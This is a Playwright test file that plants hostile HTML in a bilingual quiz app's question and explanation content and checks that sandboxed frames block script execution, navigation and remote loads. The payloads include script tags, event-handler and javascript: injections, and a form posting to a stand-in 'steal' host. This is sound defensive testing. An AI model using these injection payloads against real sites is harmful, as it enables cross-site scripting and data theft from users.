/*
 * Publishes a test whose question, picture and explanations carry script, navigation and
 * remote-load payloads, then walks a learner through it in the browser. The setup hook builds one
 * large PNG, embeds it in the markup in both languages and keeps the published id, which the
 * teardown hook needs to withdraw the test. One test checks that the app works normally without
 * policy refusals. The other puts listeners in place before the first page load, inspects the
 * frames on the question and review screens, and reads what the listeners gathered at the end.
 */
import { randomFillSync } from 'node:crypto';
import { crc32, deflateSync } from 'node:zlib';
import { expect, test, type Page, type Request } from '@playwright/test';
import { publishTest, withdrawTest } from '../support/content.ts';
import { passSplash, registeredLearner, signIn } from '../support/app.ts';

// Question and solution markup written to attack the learner's page, served by the service with its policy.

const title = 'Sandbox Drill: hostile markup';
const hostileHost = 'https://hostile.example';
/**
 * The payloads write this marker to the console, and the last checks look for it there, so
 * refusals logged by the browser are not mistaken for code that ran.
 */
const ran = 'parvexa-hostile-ran';

// A picture of random pixels that does not compress: about 3 MiB of PNG, 4 MiB as a data: address.
function noisePicture(side: number): string {
  // A PNG scanline is one filter byte followed by three bytes per RGB pixel. With side 1024 a row
  // is 3073 bytes and the whole buffer 3,146,752.
  const row = side * 3 + 1;
  const pixels = randomFillSync(Buffer.alloc(row * side));
  // The random fill also covers the filter bytes, and PNG defines just the values 0 to 4 there.
  // Zero means an unfiltered row, so the picture stays decodable.
  for (let y = 0; y < side; y++) pixels[y * row] = 0;
  const chunk = (type: string, data: Buffer) => {
    // The checksum of a PNG chunk covers its type and data but not its length, so those two are
    // joined first and the length is put in front afterwards.
    const body = Buffer.concat([Buffer.from(type, 'latin1'), data]);
    const length = Buffer.alloc(4);
    length.writeUInt32BE(data.length);
    const sum = Buffer.alloc(4);
    sum.writeUInt32BE(crc32(body));
    return Buffer.concat([length, body, sum]);
  };
  const header = Buffer.alloc(13);
  header.writeUInt32BE(side, 0);
  header.writeUInt32BE(side, 4);
  // These bytes follow the two four-byte sizes: eight bits per sample and RGB colour, which is
  // what the three bytes per pixel above rely on, then the default compression, filter and no
  // interlacing.
  header.set([8, 2, 0, 0, 0], 8);
  const png = Buffer.concat([
    Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]),
    chunk('IHDR', header),
    chunk('IDAT', deflateSync(pixels, { level: 1 })),
    chunk('IEND', Buffer.alloc(0)),
  ]);
  return `data:image/png;base64,${png.toString('base64')}`;
}

// Every way markup could run code, leave the page or reach another site; each payload that ran would say so.
function hostile(line: string, big: string): string {
  // Leaves four independent traces, so a payload is noticed even if some of them are blocked. The
  // code uses single quotes throughout because it is also placed inside double-quoted attributes.
  const act = (what: string) =>
    `document.getElementById('line').textContent='ran: ${what}';console.log('${ran}');alert('${what}');parent.hostileRan='${what}'`;
  return [
    `<p id="line">${line}</p>`,
    `<script>${act('script')};top.location='${hostileHost}/script'</script>`,
    `<img id="broken" alt="" src="${hostileHost}/pixel.png" onerror="${act('onerror')}">`,
    `<svg width="10" height="10" onload="${act('onload')}"></svg>`,
    `<div id="press" onclick="${act('onclick')}" style="padding:8px;background:url(${hostileHost}/background.png)">Press here / यहाँ दबाएँ</div>`,
    `<a id="script-link" href="javascript:${act('javascript link')}">Script link</a> `,
    `<a id="away" href="${hostileHost}/away">Read more / और पढ़ें</a> `,
    `<a id="here" target="_self" href="${hostileHost}/here">Open here / यहीं खोलें</a> `,
    `<a id="top" target="_top" href="${hostileHost}/top">Open on top / ऊपर खोलें</a>`,
    `<form action="${hostileHost}/steal" method="post"><input name="answer" value="B"><button id="send">Send answer</button></form>`,
    `<meta http-equiv="refresh" content="0;url=${hostileHost}/refresh">`,
    `<style>@import url(${hostileHost}/import.css);@font-face{font-family:Remote;src:url(${hostileHost}/font.woff2)}.remote{font-family:Remote}</style>`,
    `<link rel="stylesheet" href="${hostileHost}/sheet.css">`,
    '<p class="remote">In a remote font / दूर के फ़ॉन्ट में</p>',
    `<iframe id="inner" src="${hostileHost}/frame"></iframe>`,
    `<object data="${hostileHost}/plugin.pdf" type="application/pdf"></object>`,
    `<video src="${hostileHost}/clip.mp4" autoplay muted></video>`,
    '<img id="figure" alt="Venn diagram" src="/media/q-venn.svg">',
    `<img id="big" alt="noise" src="${big}">`,
  ].join('');
}

// Each markup frame on the screen in front (those of the pages beneath stay in place, hidden) drew its markup with
// its styles, its own picture and the big one, ran nothing and stayed where it was, whatever the learner pressed.
async function expectInert(page: Page, lines: RegExp[]): Promise<void> {
  // Frames are matched to the expected lines by position, so callers must pass the patterns in
  // document order. The count is checked first, so an extra or missing frame fails before any
  // pairing.
  const shown = page.locator('iframe[title="Question content"]').filter({ visible: true });
  await expect(shown).toHaveCount(lines.length);
  for (const [i, line] of lines.entries()) {
    const frame = shown.nth(i).contentFrame();
    await expect(frame.locator('#line')).toHaveText(line);
    // The natural width stays 0 until a picture has loaded, hence the polling.
    await expect
      .poll(() => frame.locator('#figure').evaluate((img: HTMLImageElement) => img.naturalWidth))
      .toBeGreaterThan(0);
    // 1024 is the side given to noisePicture, so this also shows that the long data address
    // arrived whole.
    await expect.poll(() => frame.locator('#big').evaluate((img: HTMLImageElement) => img.naturalWidth)).toBe(1024);
    // Browsers default to 16px, so 18px can only come from a style that was really applied in the
    // frame.
    expect(await frame.locator('body').evaluate((body) => getComputedStyle(body).fontSize)).toBe('18px');
    // A click waits until its target can be pressed, so a covered or missing element fails here
    // after five seconds instead of passing as inert.
    for (const target of ['#press', '#script-link', '#away', '#top', '#here', '#send'])
      await frame.locator(target).click({ timeout: 5000 });
    await frame.locator('#away').press('Enter');
    // Checked again after the presses: a payload that ran would have changed the text to "ran: …",
    // which none of the patterns match.
    await expect(frame.locator('#line')).toHaveText(line);
    // A frame locator has no address to read, so the real frame is fetched through its element. If
    // it is gone, the value is undefined and the comparison fails.
    const handle = await shown.nth(i).elementHandle();
    expect((await handle?.contentFrame())?.url()).toBe('about:srcdoc');
  }
}

/**
 * Stays 0 until publishing succeeds, which lets the teardown skip the withdrawal when the setup
 * failed.
 */
let testId = 0;

test.beforeAll(async () => {
  // Built once and reused, because each copy adds about 4 MiB to the published test: four markup
  // texts and the question's own picture make five.
  const big = noisePicture(1024);
  testId = await publishTest(title, [
    {
      text_en: hostile('Which number comes next: 2, 4, 8, ?', big),
      text_hi: hostile('अगली संख्या कौन-सी है: 2, 4, 8, ?', big),
      image: big,
      explanation_en: hostile('Each number doubles: 8 × 2 = 16.', big),
      explanation_hi: hostile('हर संख्या दोगुनी होती है: 8 × 2 = 16।', big),
      options: [
        { en: '16', hi: '16' },
        { en: '12', hi: '12' },
        { en: '10', hi: '10' },
        { en: '14', hi: '14' },
      ],
      answer: 0,
    },
    {
      text_en: 'Which word does not belong: mango, apple, potato, banana?',
      text_hi: 'कौन-सा शब्द अलग है: आम, सेब, आलू, केला?',
      options: [
        { en: 'Mango', hi: 'आम' },
        { en: 'Apple', hi: 'सेब' },
        { en: 'Potato', hi: 'आलू' },
        { en: 'Banana', hi: 'केला' },
      ],
      answer: 2,
    },
  ]);
});

test.afterAll(async () => {
  if (testId) await withdrawTest(testId);
});

test('the app itself runs under the policy it is served with and is refused nothing', async ({ page, request }) => {
  const refused: string[] = [];
  // Attached before the first navigation, since messages logged earlier would not be replayed to
  // it.
  page.on('console', (m) => {
    if (m.text().includes('Content Security Policy')) refused.push(m.text());
  });
  const learner = await registeredLearner(request);
  await page.goto('/');
  await passSplash(page);
  await signIn(page, learner.mobile, learner.password);
  // Pictures from the service's HTTPS origin, a sheet (its styles are added at run time) and the offline worker.
  await expect
    .poll(() =>
      page
        .getByRole('group', { name: 'Banners' })
        .locator('img')
        .first()
        .evaluate((img: HTMLImageElement) => img.naturalWidth),
    )
    .toBeGreaterThan(0);
  await page.getByRole('textbox', { name: 'Search exam' }).click();
  await expect(page.getByRole('dialog', { name: 'Search' })).toBeVisible();
  await expect
    .poll(() => page.evaluate(async () => (await navigator.serviceWorker.getRegistration())?.active?.state))
    .toBe('activated');
  // Read last, after the pictures, the search sheet and the worker have each had their chance to
  // be refused.
  expect(refused).toEqual([]);
});

test('hostile markup in a question and its solution runs nothing, goes nowhere and fetches nothing from elsewhere', async ({
  page,
  context,
  request,
  baseURL,
}) => {
  test.setTimeout(120_000);
  // The service's two listeners: the page's origin and the HTTPS one its pictures are addressed on.
  const port = Number(new URL(baseURL as string).port);
  // With a base port of 8000, for example, the allowed origins are http on 8000 and https on 8001.
  const own = new Set([`http://127.0.0.1:${port}`, `https://127.0.0.1:${port + 1}`]);
  const elsewhere: string[] = [];
  // Set on the context rather than the page, so requests from a popup are caught too. Foreign ones
  // are noted before being aborted and never reach the network.
  await context.route('**/*', (route) => {
    const url = new URL(route.request().url());
    if (own.has(url.origin)) return route.fallback();
    elsewhere.push(url.href);
    return route.abort();
  });
  // Chromium reports what the policy refused as requests too, failed with "csp"; those never left the browser.
  const seen: Request[] = [];
  // Data, blob and about addresses are left out because they contact no host.
  page.on('request', (r) => {
    const url = new URL(r.url());
    if (/^(https?|wss?):$/.test(url.protocol) && !own.has(url.origin)) seen.push(r);
  });
  const popups: string[] = [];
  // The test's own page already exists at this point, so anything recorded here was opened later.
  context.on('page', (p) => popups.push(p.url()));
  const dialogs: string[] = [];
  page.on('dialog', (d) => {
    dialogs.push(d.message());
    // Once a dialog listener is registered, Playwright no longer dismisses dialogs itself, and an
    // open one would block the page.
    void d.dismiss();
  });
  const spoken: string[] = [];
  page.on('console', (m) => spoken.push(m.text()));
  const errors: string[] = [];
  page.on('pageerror', (e) => errors.push(e.message));

  const learner = await registeredLearner(request);
  await page.goto('/');
  // Compared with the address at the very end, so a top-level navigation by any payload would
  // show.
  const start = page.url();
  await passSplash(page);
  await signIn(page, learner.mobile, learner.password);
  await page.getByRole('textbox', { name: 'Search exam' }).click();
  const sheet = page.getByRole('dialog', { name: 'Search' });
  await sheet.getByRole('searchbox', { name: 'Search exams, tests…' }).fill('Sandbox Drill');
  await sheet.getByRole('button', { name: title }).click();
  await page.getByRole('button', { name: 'English' }).click();
  await page.getByRole('button', { name: 'Start Test' }).click();
  await expect(page.getByText(/^Q 1 \/ 2$/)).toBeVisible({ timeout: 15_000 });

  await expectInert(page, [/^Which number comes next/]);

  // The screen still answers the learner with the content on it.
  await page.getByRole('button', { name: 'Option A' }).click();
  await expect(page.getByRole('button', { name: 'Option A' })).toHaveAttribute('aria-pressed', 'true', {
    timeout: 5000,
  });
  await page.getByRole('button', { name: 'Save & Next' }).click();
  await expect(page.getByText(/^Q 2 \/ 2$/)).toBeVisible({ timeout: 5000 });
  // The options picked, A and C, are the right answers of the two questions, indexes 0 and 2.
  await page.getByRole('button', { name: 'Option C' }).click();
  await page.getByRole('button', { name: 'Submit' }).first().click();
  await page.getByRole('dialog', { name: 'Submit test?' }).getByRole('button', { name: 'Submit' }).click();
  await page.getByRole('button', { name: 'Skip and see my result' }).click();
  await page.getByRole('button', { name: 'Full solutions with explanations' }).click();
  await expect(page.getByRole('heading', { name: 'Answer Review' }).last()).toBeVisible();

  // The review is switched to English again because the patterns below match the English texts.
  await page.getByRole('button', { name: 'English' }).click();
  // The first explanation belongs to the hostile question, so two frames are now expected: the
  // question and its solution.
  await page.getByText('View explanation').first().click();
  await expectInert(page, [/^Which number comes next/, /^Each number doubles/]);

  expect(page.url()).toBe(start);
  expect(elsewhere).toEqual([]);
  // A request that did not fail has no error text, so it stays in the list and fails the test;
  // only those marked "csp" are dropped.
  expect(seen.filter((r) => r.failure()?.errorText !== 'csp').map((r) => r.url())).toEqual([]);
  expect(popups).toEqual([]);
  expect(dialogs).toEqual([]);
  expect(spoken.filter((text) => text.includes(ran))).toEqual([]);
  expect(errors).toEqual([]);
  // The payloads set this property on the frame's parent, which is the app's own window.
  expect(await page.evaluate(() => 'hostileRan' in window)).toBe(false);
});
